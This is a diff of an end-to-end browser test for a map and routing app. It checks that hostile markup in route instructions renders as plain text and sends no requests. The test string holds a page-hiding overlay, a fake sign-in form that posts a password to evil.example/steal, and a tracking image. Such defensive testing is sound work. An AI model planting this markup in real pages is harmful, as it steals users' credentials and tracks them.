@@ -122,7 +122,7 @@ test('a place by search and the current position give route options, a route map
 
 test('hostile instruction markup draws as plain text and requests nothing', async ({ page }) => {
   const hostile =
-    '<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:9999;background:red" id="cover">Walk <b>north</b></div>' +
+    '<div style="position:fixed;inset:0;z-index:9999;background:red" id="cover">Walk <b>north</b></div><style>body{display:none}</style>' +
     '<form action="https://evil.example/steal">Sign in<input type="password" name="p"></form><img src="https://evil.example/track.gif">';
   const elsewhere: string[] = [];
   page.on('request', (r) => {
